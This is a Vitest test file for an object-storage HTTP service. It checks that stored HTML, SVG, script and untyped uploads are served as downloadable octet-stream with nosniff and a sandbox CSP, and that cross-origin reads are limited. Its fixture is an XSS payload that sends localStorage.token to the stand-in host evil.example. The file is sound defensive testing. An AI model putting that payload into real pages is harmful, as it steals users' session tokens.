import { afterAll, beforeAll, describe, expect, it } from 'vitest';

import { cosFetch, cosLink, listen, speechObjectKey } from '../../test/listening.js';
import { buildTestApp, type SignedIn, type TestApp } from '../../test/test_app.js';
import { servedType } from './cos_routes.js';

describe('objects served back over HTTP', () => {
  let t: TestApp;
  let base: string;
  let alice: SignedIn;
  beforeAll(async () => {
    t = await buildTestApp();
    base = await listen(t);
    alice = await t.signIn('alice');
  });
  afterAll(() => t.close());

  const script = '<script>fetch("//evil.example/?" + localStorage.token)</script>';

  it.each([
    ['an HTML page', 'text/html; charset=utf-8', 'application/octet-stream', 'attachment'],
    ['an SVG image', 'image/svg+xml', 'application/octet-stream', 'attachment'],
    ['a script', 'application/javascript', 'application/octet-stream', 'attachment'],
    ['XML', 'application/xml', 'application/octet-stream', 'attachment'],
    ['no type at all', '', 'application/octet-stream', 'attachment'],
    ['audio', 'audio/aac', 'audio/aac', null],
  ])('never run a page stored as %s', async (_case, stored, type, disposition) => {
    const key = await speechObjectKey(base, alice);
    const headers: Record<string, string> = stored ? { 'content-type': stored } : {};
    expect((await cosFetch(base, key, 'PUT', { headers, body: script })).status).toBe(200);
    for (const method of ['GET', 'HEAD']) {
      const served = await cosFetch(base, key, method);
      expect(served.status).toBe(200);
      expect(served.headers.get('content-type')).toBe(type);
      expect(served.headers.get('content-disposition')).toBe(disposition);
      expect(served.headers.get('x-content-type-options')).toBe('nosniff');
      expect(served.headers.get('content-security-policy')).toBe('sandbox');
    }
  });

  it('answer a query-signed link under the same protections', async () => {
    const key = await speechObjectKey(base, alice);
    await cosFetch(base, key, 'PUT', { headers: { 'content-type': 'text/html' }, body: script });
    const opened = await fetch(cosLink(base, key));
    expect(opened.status).toBe(200);
    expect(await opened.text()).toBe(script);
    expect(opened.headers.get('content-type')).toBe('application/octet-stream');
    expect(opened.headers.get('content-disposition')).toBe('attachment');
    expect(opened.headers.get('content-security-policy')).toBe('sandbox');
  });

  it.each([
    ['another site', 'https://evil.example', null],
    ['the dev server', 'http://localhost:5173', 'http://localhost:5173'],
  ])('let %s read objects from a browser: %s', async (_case, origin, allowed) => {
    const key = await speechObjectKey(base, alice);
    await cosFetch(base, key, 'PUT', { body: 'bytes' });
    const served = await cosFetch(base, key, 'GET', { headers: { origin } });
    expect(served.headers.get('access-control-allow-origin')).toBe(allowed);
    const refused = await cosFetch(base, { ...key, secretKey: 'wrong' }, 'GET', { headers: { origin } });
    expect(refused.status).toBe(403);
    expect(refused.headers.get('access-control-allow-origin')).toBe(allowed);
    expect(refused.headers.get('content-security-policy')).toBe('sandbox');
  });

  it.each([
    ['audio/mpeg', 'audio/mpeg'],
    ['Audio/WAV; codecs=1', 'audio/wav'],
    ['audio/<script>', 'application/octet-stream'],
    ['text/html', 'application/octet-stream'],
  ])('serve a stored %s as %s', (stored, served) => {
    expect(servedType(stored)).toBe(served);
  });
});
